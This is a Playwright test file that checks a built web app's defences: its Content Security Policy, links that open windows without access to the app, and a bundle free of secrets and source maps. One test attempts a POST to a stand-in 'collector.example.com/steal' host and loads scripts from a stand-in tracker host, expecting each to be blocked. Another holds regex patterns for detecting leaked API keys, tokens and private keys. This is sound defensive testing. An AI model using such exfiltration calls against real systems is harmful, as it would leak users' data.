/*
 * Checks what the built app lets in, lets out and carries with it. The first test reads the
 * content policy from the page, then tries scripts, pictures and a request from within and
 * compares the results with the violations the browser reports. The second follows the menu's
 * links into their windows, and the third searches the built files on disk without opening a page.
 * The files must have been built beforehand, since the last test reads them directly.
 */
import { readdirSync, readFileSync } from 'node:fs';
import { join, resolve } from 'node:path';
import { BUILT_HOME, BUILT_SITE } from '../../scripts/servers';
import { expect, test } from './app';

const violation = /Content Security Policy/;
/**
 * The path is relative, so the tests must run from the project's root. A real picture is needed
 * because `shown` asks for a width above 0.
 */
const pixel = readFileSync('src/assets/icon/favicon.png');

test.describe("the app's own defences", () => {
  test('the policy lets in only our own scripts and reaches only the sites', async ({
    app,
    page,
    consoleErrors,
  }) => {
    // The listener has to be there before the page loads, or early violations would be missed.
    // `refused` is the same array as `seen`, so later events appear in it too.
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { refused: string[] }).refused = seen;
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
    // A picture from any https address shows, as a post's pictures from an image CDN must.
    await page.route('https://cdn.example.com/pixel.png', (route) =>
      route.fulfill({ contentType: 'image/png', body: pixel }),
    );
    await app.start('/editorialboard');
    const policies = await page.evaluate(() =>
      [...document.querySelectorAll('meta[http-equiv="Content-Security-Policy"]')].map(
        (meta) => (meta as HTMLMetaElement).content,
      ),
    );
    // Nor eval, nor any script from elsewhere: the script rule names nothing but our own.
    expect(policies).toEqual([
      expect.stringMatching(/^script-src 'self' 'unsafe-hashes' 'sha256-[^']+' 'sha256-[^']+'; /),
      `connect-src 'self' ${BUILT_SITE} ${BUILT_HOME} http://127.0.0.1:*; img-src 'self' data: https: http://127.0.0.1:*; media-src 'self' http://127.0.0.1:*`,
    ]);

    const tried = await page.evaluate(async () => {
      const flags = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      // If the policy allowed it, an inline script would run at once on being appended, so the
      // flag is settled by the time it is read below.
      inline.textContent = 'window.inlineRan = true';
      document.head.append(inline);
      const outside = document.createElement('script');
      outside.src = 'https://cdn.example.com/tracker.js';
      document.head.append(outside);
      // Resolves to false on an error instead of rejecting, so that a refused picture counts as a
      // result and does not end the whole trial.
      const shown = (src: string) =>
        new Promise<boolean>((resolve) => {
          const picture = new Image();
          picture.onload = () => resolve(picture.naturalWidth > 0);
          picture.onerror = () => resolve(false);
          picture.src = src;
          document.body.append(picture);
        });
      const pictures = {
        https: await shown('https://cdn.example.com/pixel.png'),
        http: await shown('http://tracker.example.com/pixel.png'),
      };
      // A fetch rejects in the same way for a refused connection and a network failure. The
      // violations compared below tell that it was the policy.
      const sent = await fetch('https://collector.example.com/steal', { method: 'POST' }).then(
        () => 'sent',
        () => 'refused',
      );
      // A script that did not run leaves the flag undefined, which `??` turns into the expected
      // false.
      return { inline: flags['inlineRan'] ?? false, pictures, sent };
    });
    expect(tried).toEqual({
      inline: false,
      pictures: { https: true, http: false },
      sent: 'refused',
    });
    // Polled because violation events may arrive after the attempts have ended. `arrayContaining`
    // ignores the order and accepts further entries.
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { refused: string[] }).refused))
      .toEqual(
        expect.arrayContaining([
          'script-src-elem inline',
          'script-src-elem https://cdn.example.com/tracker.js',
          'img-src http://tracker.example.com/pixel.png',
          'connect-src https://collector.example.com/steal',
        ]),
      );
    // The browser reports each refusal on the console; these were asked for.
    const unexpected = consoleErrors.filter((line) => !violation.test(line));
    // Changes the fixture's own array in place; a filtered copy would leave the expected refusals
    // in it for whatever reads it later.
    consoleErrors.splice(0, consoleErrors.length, ...unexpected);
  });

  test("the menu's outside links open windows that cannot reach the app", async ({ app }) => {
    await app.start('/home');
    for (const name of ['YouTube', 'Facebook', 'Twitter']) {
      await app.openMenu();
      const opened = await app.windowOpenedBy(() => app.menu.getByRole('link', { name }).click());
      // A new window can still be at `about:blank` when it is handed over, so its address is
      // polled.
      await expect.poll(() => opened.url()).toMatch(/^https:\/\//);
      // A window with an `opener` could send the app's own page elsewhere; null means it has no
      // hold on it.
      expect(await opened.evaluate(() => window.opener), name).toBeNull();
      await opened.close();
      // Closes the menu without its animation, so the next round can open it again at once.
      await app.menu.evaluate((menu) =>
        (menu as HTMLElement & { close(animated: boolean): Promise<boolean> }).close(false),
      );
    }
    expect(await app.path()).toBe('/home');
  });

  test('the built bundle carries no secret, key or password, nor its sources', () => {
    const dist = resolve(process.env['E2E_DIST'] ?? 'dist/e2e', 'browser');
    const files = readdirSync(dist, { recursive: true, encoding: 'utf8' }).filter((file) =>
      /\.(js|css|html|json|txt|webmanifest)$/.test(file),
    );
    // Guards against a missing or nearly empty build: with no files to search, the checks below
    // would pass without having looked at anything.
    expect(files.filter((file) => file.endsWith('.js')).length).toBeGreaterThan(5);
    expect(
      readdirSync(dist, { recursive: true, encoding: 'utf8' }).filter((f) => f.endsWith('.map')),
    ).toEqual([]);
    const secrets = [
      /-----BEGIN [A-Z ]*PRIVATE KEY-----/,
      /AKIA[0-9A-Z]{16}/,
      /AIza[0-9A-Za-z_-]{35}/,
      /gh[pousr]_[A-Za-z0-9]{36}/,
      /xox[baprs]-[A-Za-z0-9-]{10,}/,
      /sk_(live|test)_[A-Za-z0-9]{20,}/,
      /eyJ[A-Za-z0-9_-]{10,}\.eyJ[A-Za-z0-9_-]{10,}\.[A-Za-z0-9_-]{10,}/,
      // A user and password inside an address.
      /https?:\/\/[^/\s:@"'`]+:[^/\s:@"'`]+@/,
      // A key, secret, token or password written out as a value.
      /(api[_-]?key|secret|passw(or)?d|token|authorization)["']?\s*[:=]\s*["'`][^"'`\s]{6,}["'`]/i,
      /Bearer [A-Za-z0-9._~+/-]{12,}/,
    ];
    const found = files.flatMap((file) => {
      const text = readFileSync(join(dist, file), 'utf8');
      // Each pattern gives at most its first match in a file, reported with the file's name. The
      // patterns have no `g` flag, so `exec` starts from the beginning of every file.
      return secrets.flatMap((pattern) => {
        const match = pattern.exec(text);
        return match ? [`${file}: ${match[0]}`] : [];
      });
    });
    expect(found).toEqual([]);
  });
});
